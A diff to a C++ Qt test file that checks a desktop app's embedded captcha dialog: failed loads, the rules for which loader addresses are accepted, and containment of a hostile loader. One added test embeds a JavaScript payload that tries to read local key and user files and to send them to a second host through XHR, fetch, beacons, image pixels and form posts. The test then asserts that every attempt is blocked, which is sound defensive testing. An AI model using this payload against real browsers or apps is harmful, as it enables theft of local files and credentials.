@@ -1,7 +1,9 @@
 // The captcha dialog over the installed captcha page with a stand-in of the
 // service's loader on the loopback server: solved, closed, the service's
 // error, a loader that does not load and a service that never gets ready;
-// the sign-in manager's page address, reuse and relay.
+// a hostile loader that tries to read local files and post them; the
+// loader's address rules; the sign-in manager's page address, reuse and
+// relay, and a captcha that does not load.
 #include "accounttest.h"
 #include "ccaptchawidget.h"
 #include "klloginmgr.h"
@@ -11,12 +13,15 @@
 #include "testmain.h"
 #include "webtest.h"
 
+#include "kldataprotection.h"
 #include "klconfigmanager.h"
 #include "klpath.h"
+#include "kltoastex.h"
 
 #include <QDesktopServices>
 #include <QPointer>
 #include <QSettings>
+#include <QTemporaryDir>
 
 using namespace AccountTest;
 
@@ -63,7 +68,12 @@ private slots:
     void pageAddress_data();
     void pageAddress();
     void managerReusesAndRelays();
+    void failedLoadAsksForNoCode_data();
+    void failedLoadAsksForNoCode();
     void newWindowLinkGoesToBrowser();
+    void hostileLoaderReadsAndPostsNothing();
+    void loaderAddress_data();
+    void loaderAddress();
 
 private:
     void serveLoader(const char* script);
@@ -248,7 +258,179 @@ void TestCaptcha::newWindowLinkGoesToBrowser()
     QTest::mouseClick(content, Qt::LeftButton, Qt::NoModifier, QPoint(30, 20));
     QVERIFY(external.wait(5000));
     QCOMPARE(m_browser.opened, QList<QUrl>{QUrl("https://help.example.com/captcha")});
-    QCOMPARE(dialog.webView()->url().scheme(), QStringLiteral("file"));
+    QVERIFY(dialog.webView()->url().scheme() != QLatin1String("file"));
+}
+
+void TestCaptcha::failedLoadAsksForNoCode_data()
+{
+    QTest::addColumn<QByteArray>("loader");   // empty: nothing served (404)
+    QTest::newRow("loader not loaded") << QByteArray();
+    QTest::newRow("service error") << QByteArray(kFails);
+}
+
+// A captcha that does not load ends there: no code is asked for, nothing
+// goes to the service as a validation value, and the user is told.
+void TestCaptcha::failedLoadAsksForNoCode()
+{
+    QFETCH(QByteArray, loader);
+    if (!loader.isEmpty())
+        serveLoader(loader.constData());
+    KLLoginMgr mgr;
+    klSubWinManager::instance()->connectLoginMgr(&mgr);
+    SubBridge* bridge = klSubWinManager::instance()->subBridge();
+    QSignalSpy getCode(bridge, &SubBridge::getCode);
+    QSignalSpy toast(bridge, &SubBridge::sig_showToast);
+    QSignalSpy relayed(&mgr, &KLLoginMgr::sig_closeVerificationCodeView);
+    QVERIFY(mgr.showCaptchaWindow(QString::fromLatin1(SubBridge::kCaptchaPage)));
+    QTRY_COMPARE_WITH_TIMEOUT(relayed.count(), 2, 20000);
+    QTest::qWait(50);
+    QCOMPARE(getCode.count(), 0);
+    QCOMPARE(bridge->captchaValidate(), QString());
+    QCOMPARE(toast.count(), 1);
+    QCOMPARE(toast.first().at(0).toString(), klSubWinManager::tr("cut_CaptchaNotLoaded"));
+    QCOMPARE(toast.first().at(1).value<Kalvo::KLToastEx::ToastType>(), Kalvo::KLToastEx::Error);
+    QTRY_VERIFY(!mgr.captchaWidget());
+}
+
+// A loader of the loader's host that tries every way to read a local file
+// (the stored sign-in's key file and a file of the user's) and to send what
+// it finds, to its own host and to another: nothing is read, nothing goes to
+// another host, and the page is no local file.
+void TestCaptcha::hostileLoaderReadsAndPostsNothing()
+{
+    QTemporaryDir folder;
+    QVERIFY(folder.isValid());
+    const QByteArray marker = "MARKER-OF-A-LOCAL-FILE-7f3a";
+    const QString localFile = folder.filePath("notes.txt");
+    {
+        QFile file(localFile);
+        QVERIFY(file.open(QIODevice::WriteOnly));
+        file.write(marker);
+    }
+    QVERIFY(!KLDataProtection::protect("make the key").isEmpty());
+    QFile keyFile(KLDataProtection::keyFilePath());
+    QVERIFY(keyFile.open(QIODevice::ReadOnly));
+    const QByteArray key = keyFile.readAll();
+    QVERIFY(key.size() >= 16);
+    HttpTestServer other;
+    QVERIFY(other.listen());
+    const QString script = QStringLiteral(R"JS(
+        (function () {
+            var loader = %1, other = %2, paths = [%3, %4, '/etc/hostname'];
+            var results = [];
+            function send(base, what) {
+                try { var x = new XMLHttpRequest(); x.open('POST', base + '/steal', false); x.send(what); } catch (e) {}
+                try { fetch(base + '/steal', { method: 'POST', body: what, mode: 'no-cors' }); } catch (e) {}
+                try { navigator.sendBeacon(base + '/beacon', what); } catch (e) {}
+                var i = new Image(); i.src = base + '/pixel?d=' + encodeURIComponent(what);
+            }
+            function xhrRead(path) {
+                try {
+                    var x = new XMLHttpRequest(); x.open('GET', 'file://' + path, false); x.send();
+                    return 'read:' + x.responseText;
+                } catch (e) { return 'refused'; }
+            }
+            paths.forEach(function (path) {
+                var text = xhrRead(path);
+                results.push(text.indexOf('read:') === 0 ? 'xhr-read' : 'xhr-refused');
+                send(loader, text); send(other, text);
+                fetch('file://' + path).then(function (r) { return r.text(); })
+                    .then(function (t) { results.push('fetch-read'); send(loader, t); send(other, t); },
+                          function () { results.push('fetch-refused'); });
+                var frame = document.createElement('iframe');
+                frame.src = 'file://' + path;
+                frame.onload = function () {
+                    try { var t = frame.contentDocument.body.innerText; results.push('frame-read'); send(loader, t); }
+                    catch (e) { results.push('frame-refused'); }
+                };
+                document.body.appendChild(frame);
+            });
+            var form = document.createElement('form');
+            form.method = 'POST'; form.action = other + '/form';
+            document.body.appendChild(form);
+            try { form.submit(); } catch (e) {}
+            try { window.open('file://' + paths[0]); } catch (e) {}
+            setTimeout(function () {
+                var x = new XMLHttpRequest(); x.open('POST', loader + '/report', false);
+                x.send(JSON.stringify(results));
+            }, 1500);
+            window.initNECaptcha = function (o, ok, fail) {
+                setTimeout(function () {
+                    ok({ popUp: function () { o.onVerify(null, { validate: 'after-the-attempts' }); } });
+                }, 2000);
+            };
+        })();
+    )JS").arg(QStringLiteral("'%1'").arg(m_server->baseUrl()), QStringLiteral("'%1'").arg(other.baseUrl()),
+              QStringLiteral("'%1'").arg(localFile), QStringLiteral("'%1'").arg(KLDataProtection::keyFilePath()));
+    serveLoader(script.toUtf8().constData());
+    m_server->setReply("POST", "/report", HttpTestServer::Reply{200, "{}", {}, 0});
+    CCaptchaWidget dialog(pageUrl());
+    dialog.setCallScript("showCaptcha()");
+    QSignalSpy code(&dialog, &CCaptchaWidget::captchaCodeGet);
+    dialog.show();
+    QTRY_VERIFY_WITH_TIMEOUT(!requestsTo(*m_server, "/report").isEmpty(), 20000);
+    QTest::qWait(500);
+
+    // the page's origin is the loader's, no local file
+    QCOMPARE(WebTest::js(dialog.webView(), "location.origin").toString(), m_server->baseUrl());
+    QCOMPARE(other.requests().size(), 0);
+    QVERIFY(dialog.blockedRequests() > 0);
+    QByteArray report;
+    for (const HttpTestServer::Request& request : m_server->requests()) {
+        for (const QByteArray& secret : {marker, key, key.toHex(), key.toBase64()}) {
+            QVERIFY2(!request.body.contains(secret), qPrintable(request.path));
+            QVERIFY2(!QUrl::fromPercentEncoding(request.path.toUtf8()).toUtf8().contains(secret),
+                     qPrintable(request.path));
+        }
+        if (request.path == QLatin1String("/report"))
+            report = request.body;
+    }
+    // The script ran to its end and could still reach its own host.
+    const QJsonArray results = QJsonDocument::fromJson(report).array();
+    QVERIFY2(!results.isEmpty(), report.constData());
+    for (const QJsonValue& result : results)
+        QVERIFY2(result.toString().endsWith(QLatin1String("refused")), report.constData());
+    // the loader was added once, and the captcha still works
+    QCOMPARE(requestsTo(*m_server, "/report").size(), 1);
+    QVERIFY(code.wait(20000));
+    QCOMPARE(code.first().first().toString(), QStringLiteral("after-the-attempts"));
+}
+
+void TestCaptcha::loaderAddress_data()
+{
+    QTest::addColumn<QString>("host");
+    QTest::addColumn<bool>("taken");
+    QTest::newRow("https") << "https://cstatic.example.com" << true;
+    QTest::newRow("http on loopback") << "http://127.0.0.1:8123" << true;
+    QTest::newRow("http elsewhere") << "http://cstatic.example.com" << false;
+    QTest::newRow("local file") << "file:///tmp/loader" << false;
+    QTest::newRow("other scheme") << "ftp://cstatic.example.com" << false;
+}
+
+// The loader comes over https from the configured host (http only on a
+// loopback address); the page reaches that host and the validation hosts.
+void TestCaptcha::loaderAddress()
+{
+    QFETCH(QString, host);
+    QFETCH(bool, taken);
+    Kalvo::KLConfigManager* config = Kalvo::KLConfigManager::instance();
+    config->setLayerValue("captcha/loaderHost", host);
+    config->setLayerValue("captcha/validationHosts", "c.example.com, d.example.com");
+    QCOMPARE(!CWebInteractionContext::loaderUrl("en").isEmpty(), taken);
+    if (taken) {
+        QVERIFY(CWebInteractionContext::loaderUrl("en").startsWith(host + "/load.min.js"));
+        QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl(host + "/api/x")));
+        QCOMPARE(CCaptchaWidget::pageOrigin().host(), QUrl(host).host());
+    } else {
+        QCOMPARE(CCaptchaWidget::pageOrigin(), QUrl("about:blank"));
+    }
+    QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl("https://c.example.com/check")));
+    QVERIFY(CCaptchaWidget::isAllowedAddress(QUrl("https://D.example.com/check")));
+    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("http://c.example.com/check")));
+    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("https://e.example.com/check")));
+    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl("file:///etc/hostname")));
+    QVERIFY(!CCaptchaWidget::isAllowedAddress(QUrl::fromLocalFile(KLDataProtection::keyFilePath())));
+    config->setLayerValue("captcha/validationHosts", QString());
 }
 
 FERROW_TEST_MAIN(TestCaptcha)
